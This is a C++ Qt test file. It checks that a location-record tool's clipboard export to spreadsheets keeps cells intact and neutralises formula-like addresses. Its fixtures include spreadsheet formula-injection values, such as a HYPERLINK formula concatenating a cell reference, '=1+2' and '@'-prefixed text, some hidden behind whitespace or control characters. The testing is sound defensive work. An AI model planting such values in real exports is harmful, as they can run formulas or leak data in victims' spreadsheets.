// What "OK" puts on the clipboard, pasted into a spreadsheet: read back by
// a reader that is not ours (Python's csv module, as a spreadsheet splits
// tab-separated text), every row and every cell must be what the lists
// show, whatever the addresses from the evidence hold.
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <fstream>
#include <string>
#include <string_view>
#include <vector>

#include "app/App.h"
#include "recordgen.h"
#include "records/Record.h"
#include "settingsgen.h"
#include "ui/ThreadDD.h"
#include "ui/Window2.h"
#include "util/ScriptedSeams.h"

#include "gui_fixture.h"

using namespace testing_gui;

namespace {

enum Source { kSettingsFile, kPastedText, kCardImage };

recordgen::Place place(uint8_t prec, uint8_t type, int32_t lon, int32_t lat, std::string a1, std::string a2,
                       std::string a3) {
  return recordgen::Place{prec, type, lon, lat, lon + 17, lat - 23, std::move(a1), std::move(a2), std::move(a3)};
}

// Addresses as a device stores them (Windows-1252), none holding a byte
// below 32, so that every finder, the scan's included, lists them whole.
// The first two share a point: "Unique" lists one of them.
const std::vector<recordgen::Place> kPrintable = {
    place(3, 6, 229448, 4885837, "\"Le Zinc", "Bar \"Chez L\xE9on\"", "\""),
    place(3, 3, 229448, 4885837, "\"\"", "=1+2", "=HYPERLINK(\"http://x/\"&A1;\"clic\")"),
    place(3, 5, 235222, 4885661, "+33 1 23", "-12 rue X", "@home"),
    place(2, 5, 483201, 4575781, "a=b", "1+1", "Saint-Denis"),
    place(3, 4, -57410, 4483912, "x@y.fr", "27 rue Sainte-Catherine", "33000 Bordeaux"),
    place(3, 6, 5544790, -2087680, "Le Barachois, boulevard Gabriel Mac\xE9", "97400 Saint-Denis", "La R\xE9union"),
    place(3, 6, -156530, -4348390, "@\"Chez L\xE9on\"",
          "=Ch\xE2teau d\x92"
          "eau",
          "\x93"
          "Caf\xE9\x94 -"),
    // White space in front of a formula, which some spreadsheets trim first:
    // a space, a no-break space.
    place(3, 6, 155000, 4700000, " =1+2", "\xA0=1+2", " =HYPERLINK(\"http://x/\";\"x\")"),
};
// Tabs, carriage returns and line feeds, which only the settings file and
// the pasted text list as they are.
const std::vector<recordgen::Place> kControl = {
    place(3, 5, 612597, 4589893, "A\tB", "C\rD", "E\nF"),
    place(4, 1, -474060, 4803930, "\xC9tretat\r\nNord", "\t", "-x\ty"),
    place(1, 1, 686940, 4592370, "=\"a\"\n", "\r", "\"\t\""),
    place(2, 3, 156000, 4710000, "\t=1+2", "\r=1+2", "\n=1+2"),
};

std::vector<recordgen::Place> placesOf(Source s) {
  std::vector<recordgen::Place> all = kPrintable;
  if (s != kCardImage) all.insert(all.end(), kControl.begin(), kControl.end());
  return all;
}

// The row the main window's decoder gives for a place, spelled out here.
Row rowOf(const recordgen::Place& p) {
  return {PrecisionText(p.precision),       TypeText(p.type),
          CoordinateText(p.lon1),           CoordinateText(p.lat1),
          CoordinateText(p.lon2),           CoordinateText(p.lat2),
          recordgen::cp1252ToUtf8(p.addr1), recordgen::cp1252ToUtf8(p.addr2),
          recordgen::cp1252ToUtf8(p.addr3)};
}

// A settings file: a header, then each record among noise and followed by
// the fields devices keep after it.
std::string settingsFile(const std::vector<recordgen::Place>& places) {
  recordgen::Rng rng{29};
  std::string bytes("NVCF\x03\x00\x01\x00", 8);
  bytes.append(24, '\0');
  for (const recordgen::Place& p : places) {
    recordgen::appendNoise(bytes, rng.bytes(static_cast<size_t>(rng.between(1, 90))));
    bytes += recordgen::recordWithTrailer(rng, p);
  }
  return bytes;
}

// A card image: zeros, each record at its own offset.
std::string cardImage(const std::vector<recordgen::Place>& places) {
  std::string bytes(64 * 1024, '\0');
  size_t at = 1000;
  for (const recordgen::Place& p : places) {
    const std::string r = recordgen::encodeRecord(p);
    bytes.replace(at, r.size(), r);
    at += 4099;
  }
  return bytes;
}

std::string hexText(const std::vector<recordgen::Place>& places) {
  std::string text;
  for (const recordgen::Place& p : places) text += recordgen::toHexUpper(recordgen::encodeRecord(p));
  return text;
}

// Splits tab-separated text as a spreadsheet does: a tab ends a cell, a
// carriage return or a line feed ends a row, and a cell opened by a double
// quote runs to its closing quote, a doubled quote standing for one.
const char* const kReader = R"(
import csv, io, json, sys
text = io.TextIOWrapper(sys.stdin.buffer, encoding='utf-8', newline='')
print(json.dumps(list(csv.reader(text, delimiter='\t', quotechar='"'))))
)";

bool readBack(const std::string& text, std::vector<Row>& rows, QString& error) {
  QProcess python;
  python.start("python3", {"-c", kReader});
  if (!python.waitForStarted(30000)) {
    error = "python3 did not start: " + python.errorString();
    return false;
  }
  python.write(text.data(), static_cast<qint64>(text.size()));
  python.closeWriteChannel();
  if (!python.waitForFinished(60000) || python.exitStatus() != QProcess::NormalExit || python.exitCode() != 0) {
    error = "python3 failed: " + QString::fromUtf8(python.readAllStandardError());
    return false;
  }
  QJsonParseError parse;
  const QJsonDocument doc = QJsonDocument::fromJson(python.readAllStandardOutput(), &parse);
  if (!doc.isArray()) {
    error = "not a list of rows: " + parse.errorString();
    return false;
  }
  for (const QJsonValue& r : doc.array()) {
    Row row;
    for (const QJsonValue& cell : r.toArray()) row.push_back(cell.toString().toStdString());
    rows.push_back(std::move(row));
  }
  return true;
}

// The cell a spreadsheet reads back for a list's cell. An address that
// begins as a formula does keeps one apostrophe in front: that is how a
// spreadsheet is told "this is text", so that no address from the evidence
// runs as a formula, also after white space, which some spreadsheets trim
// before they decide. Coordinates are numbers: a minus sign there stays.
std::string readBackOf(const std::string& cell, int column) {
  std::string_view rest = cell;
  for (;;) {
    if (!rest.empty() && std::string_view("\t\n\v\f\r ").find(rest[0]) != std::string_view::npos) rest.remove_prefix(1);
    else if (rest.starts_with("\xC2\xA0")) rest.remove_prefix(2);
    else break;
  }
  const bool formula =
      column >= records::kAddr1 && !rest.empty() && std::string_view("=+-@").find(rest[0]) != std::string_view::npos;
  return formula ? "'" + cell : cell;
}

std::string visibleRow(const Row& r) {
  std::string s = "[";
  for (size_t k = 0; k < r.size(); ++k) s += (k ? "|" : "") + Visible(r[k]);
  return s + "]";
}

}  // namespace

class SpreadsheetExportTest : public QObject {
  Q_OBJECT
  GuiFixture<> gui;
  QTemporaryDir dir;

  // Lists what `source` holds of `places` with the source's own button.
  void find(testutil::ScriptedSeams& seams, Source source, const std::vector<recordgen::Place>& places) {
    Window2* w = Window2::instance();
    if (source == kPastedText) {
      w->Control<fw::TextArea>("TextSource")->SetText(QString::fromStdString(hexText(places)));
      w->ChampTextePB_Action();
      return;
    }
    const std::string bytes = source == kSettingsFile ? settingsFile(places) : cardImage(places);
    // Only the records written: no marker comes of the noise around them.
    QCOMPARE(recordgen::markerPositions(bytes).size(), places.size());
    const std::string path = dir.filePath(source == kSettingsFile ? "Réglages.cfg" : "carte.img").toStdString();
    std::ofstream(path, std::ios::binary).write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
    seams.files.push_back(path);
    if (source == kSettingsFile) {
      w->FichierPB1_Action();
      return;
    }
    w->ImagePB1_Action();
    QTRY_VERIFY_WITH_TIMEOUT(ThreadDD::Running() == nullptr, 60000);
  }

 private slots:
  void initTestCase() { QVERIFY(dir.isValid()); }

  void exportReadsBackAsTheListShows_data() {
    QTest::addColumn<int>("source");
    QTest::addColumn<int>("tab");
    const std::pair<Source, const char*> sources[] = {
        {kSettingsFile, "settings file"}, {kPastedText, "pasted text"}, {kCardImage, "card image"}};
    for (const auto& [source, name] : sources) {
      QTest::addRow("%s, Tous les lieux", name) << int(source) << 0;
      QTest::addRow("%s, Unique", name) << int(source) << 1;
    }
  }

  void exportReadsBackAsTheListShows() {
    QFETCH(int, source);
    QFETCH(int, tab);
    Window2* w = gui.freshWindow();
    testutil::ScriptedSeams seams;
    const std::vector<recordgen::Place> places = placesOf(Source(source));
    find(seams, Source(source), places);
    if (QTest::currentTestFailed()) return;
    QCOMPARE(seams.messages, std::vector<QString>{});

    const std::vector<Row> all = ListRows("Listbox1");
    QCOMPARE(all.size(), places.size());
    QCOMPARE(ListRows("Listbox2").size(), places.size() - 1);
    // The lists show the stored texts as they are: the apostrophe and the
    // quotes belong to the export alone.
    for (size_t k = 0; k < places.size(); ++k) {
      const Row want = rowOf(places[k]);
      for (int c = 0; c < records::kFieldCount; ++c) {
        // The scan's decoder names one precision in its own words.
        if (source == kCardImage && c == records::kPrecision) continue;
        QVERIFY2(all[k][c] == want[c],
                 qPrintable(QString::fromStdString("row " + std::to_string(k) + ": " + visibleRow(all[k]) +
                                                   "\n   stored: " + visibleRow(want))));
      }
    }

    w->Control<fw::TabPanel>("TabPanel1")->setCurrentIndex(tab);
    w->PushButton1_Action();
    std::vector<Row> read;
    QString error;
    QVERIFY2(readBack(seams.clipboard.toStdString(), read, error), qPrintable(error));

    const std::vector<Row> list = ListRows(tab == 0 ? "Listbox1" : "Listbox2");
    QVERIFY(!read.empty());
    std::vector<std::string> header;
    for (size_t from = 0;;) {
      const size_t tabAt = kHeader.find('\t', from);
      header.push_back(kHeader.substr(from, tabAt - from));
      if (tabAt == std::string::npos) break;
      from = tabAt + 1;
    }
    QCOMPARE(read[0], header);
    QCOMPARE(read.size(), list.size() + 1);
    for (size_t r = 0; r < list.size(); ++r) {
      Row want;
      for (int c = 0; c < records::kFieldCount; ++c) want.push_back(readBackOf(list[r][c], c));
      QVERIFY2(read[r + 1] == want,
               qPrintable(QString::fromStdString("row " + std::to_string(r) + " read back " + visibleRow(read[r + 1]) +
                                                 "\n   the list shows " + visibleRow(list[r]))));
    }
  }
};

QTEST_MAIN(SpreadsheetExportTest)
#include "spreadsheet_export_test.moc"
